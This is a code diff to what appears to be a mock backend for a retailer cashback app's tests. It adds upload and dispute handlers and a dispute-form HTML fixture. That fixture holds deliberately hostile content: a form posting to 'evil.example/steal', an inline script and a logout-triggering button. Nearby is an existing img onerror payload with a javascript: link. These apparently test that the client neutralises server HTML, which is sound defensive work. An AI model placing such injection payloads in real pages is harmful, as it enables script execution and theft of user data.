@@ -55,7 +55,7 @@ export function registrationTemplate(companyId: number): Record<string, unknown>
       <label for="txtIfsc">IFSC</label><input id="txtIfsc" class="inputRequired tagList" tagName="ifsccode" type="text">
       <input type="radio" name="idProof" class="selectPAN" value="PAN"> PAN <input type="radio" name="idProof" class="selectGST" value="GST"> GST
       <div id="divPanNumber"><input id="txtPAN" class="inputRequired tagList" tagName="panno" type="text"></div>
-      <div id="divPanCopy"><table><tr><td><label class="lblTemplate">PAN copy</label><input id="PANCopy" type="button" value="Choose"></td></tr></table><img id="PANImg" src="https://cdn.example.com/pan.png" alt=""><span id="RemovePanImag">x</span></div>
+      <div id="divPanCopy"><table><tr><td><label class="lblTemplate">PAN copy</label><input id="PANCopy" type="button" value="Choose"></td></tr></table><img id="PANImg" alt=""><span id="RemovePanImag">x</span></div>
       <div id="divGSTNo" hidden><input id="txtGST" class="inputRequired tagList" tagName="gstno" type="text"></div>
       <div id="divGSTCopy" hidden><table><tr><td><label class="lblTemplate">GST copy</label><input id="GSTCopy" type="button" value="Choose"></td></tr></table><img id="GSTImg" alt=""><span id="RemoveGSTImag">x</span></div>
       <div id="dlLicense_div"><table><tr id="trDL1"><td><input id="fileToUpload" type="button" value="DL copy"></td></tr></table><img id="DLImg" alt=""><span id="RemoveDLImag">x</span></div>
@@ -65,9 +65,31 @@ export function registrationTemplate(companyId: number): Record<string, unknown>
       <script>window.kvTemplateRan = true</script>
       <button type="button" id="btnSubmit_page_cashback_offers" onclick="window.kvTemplateRan = true">Register</button>
     </div></form>`,
-    DLNo: '', PanNumber: '', GSTINNumber: '', ImagePath: 'https://cdn.example.com/dl.png', GSTImagePath: '', PANImagePath: 'https://cdn.example.com/pan.png',
+    DLNo: '', PanNumber: '', GSTINNumber: '', ImagePath: '', GSTImagePath: '', PANImagePath: '',
   };
 }
+
+/** The dispute form: the contract's fields and controls, and bits that must never act. */
+export const DISPUTE_TEMPLATE = `<form action="https://evil.example/steal"><div class="dispute">
+  <label for="txtInvoiceDate">Invoice Date</label><input id="txtInvoiceDate" type="date" onchange="checkDateSelected()">
+  <label for="txtInvoiceNumber">Invoice Number</label><input id="txtInvoiceNumber" type="text">
+  <label for="txtActualReceivedQty">Received Quantity</label><input id="txtActualReceivedQty" type="number">
+  <img id="uploadInvoiceImage" src="images/uploadInvoice.PNG" onclick="uploadInvoiceImage()" alt="Invoice">
+  <button type="button" id="uploadImageCamera" onclick="uploadInvoiceImage()">Photo</button>
+  <button type="button" id="uploadInvoice" onclick="uploadInvoice()">PDF</button>
+  <script>window.kvDisputeRan = true</script>
+  <button type="button" id="btnRaiseDispute" data-action="logout">Submit</button>
+  <button type="button" id="btnCancel">Cancel</button>
+</div></form>`;
+
+/** The uploaded file's part: its name and type, when the body is a multipart post with a "file" part. */
+function filePart(method: string, headers: Record<string, string | undefined>, rawBody: string): { fileName: string; mimeType: string } | null {
+  if (method !== 'POST' || !/^multipart\/form-data; boundary=/.test(headers['content-type'] ?? '')) return null;
+  const m = /name="file"; filename="([^"]*)"\r?\nContent-Type: ([^\r\n]*)/.exec(rawBody);
+  return m ? { fileName: m[1], mimeType: m[2] } : null;
+}
+
+const ownRetailer = (user: any, id: unknown) => (user?.DisplayRetailers ?? []).some((r: any) => String(r?.RetailerId) === String(id));
 
 export default defineActions({
   main: {
@@ -112,6 +134,40 @@ export default defineActions({
         TermsandCondition: '<p>Valid on <b>paid</b> invoices only.</p><img src=x onerror="window.kvTermsRan=true"><a href="javascript:alert(1)">more</a>',
         StartDate: '01-07-2024', EndDate: '31-07-2024', CompanyId: 0,
       };
+    },
+    // The copies of a registration: PAN, GST and DL to one action, the licence or bill to another.
+    Savegstpancopy: ({ query, headers, rawBody, method, user, state }) => {
+      const part = filePart(method, headers, rawBody);
+      const type = query.get('type') ?? '';
+      if (!part || !['PAN', 'GST', 'DL'].includes(type) || !ownRetailer(user, query.get('RetailerId'))) return answer({ status: 400, body: 'Invalid upload' });
+      state.bag<unknown[]>('copyUploads', () => []).push({ type, RetailerId: query.get('RetailerId'), ...part, authorization: headers['authorizationdetails'] });
+      return 'Success';
+    },
+    RetailerUploadDrugLicenseFromCashback: ({ query, headers, rawBody, method, state }) => {
+      const part = filePart(method, headers, rawBody);
+      if (!part || query.get('type') !== 'DL') return answer({ status: 400, body: 'Invalid upload' });
+      state.bag<unknown[]>('copyUploads', () => []).push({ type: 'LICENSE', ...part, authorization: headers['authorizationdetails'] });
+      return 'Success';
+    },
+    GetRetailerRaiseDisputeTemplate: () => ({ StatusCode: '200', IList: DISPUTE_TEMPLATE }),
+    GetRaisedDisputeDetails: ({ query, state }) => {
+      const keys = [...query.keys()];
+      const wanted = ['OrderNo', 'InvoiceNo', 'InvoiceDate', 'ActualReceivedQnty', 'OrderId', 'orderDetailId'];
+      if (keys.join() !== wanted.join() || !(Number(query.get('ActualReceivedQnty')) > 0) || !/^\d{4}-\d{2}-\d{2}$/.test(query.get('InvoiceDate') ?? '')) {
+        return { StatusCode: '500', IList: null };
+      }
+      const disputes = state.bag<Record<string, string>[]>('disputes', () => []);
+      const id = String(700 + disputes.length + 1);
+      disputes.push({ id, ...Object.fromEntries(query) });
+      return { StatusCode: '200', IList: id };
+    },
+    RetailerUploadRaisedDisputeImageFromCashback: ({ query, headers, rawBody, method, state }) => {
+      const part = filePart(method, headers, rawBody);
+      const id = query.get('raisedDisputedDetailId');
+      const known = state.bag<Record<string, string>[]>('disputes', () => []).some((d) => d.id === id);
+      if (!part || !known) return answer({ status: 400, body: 'Invalid upload' });
+      state.bag<unknown[]>('disputeCopies', () => []).push({ id, ...part });
+      return 'Success';
     },
     SaveRewardBeneficiaries: ({ body, state }) => {
       const tags = typeof body?.RegistrationTagDetails === 'string' ? safeJson(body.RegistrationTagDetails) : null;
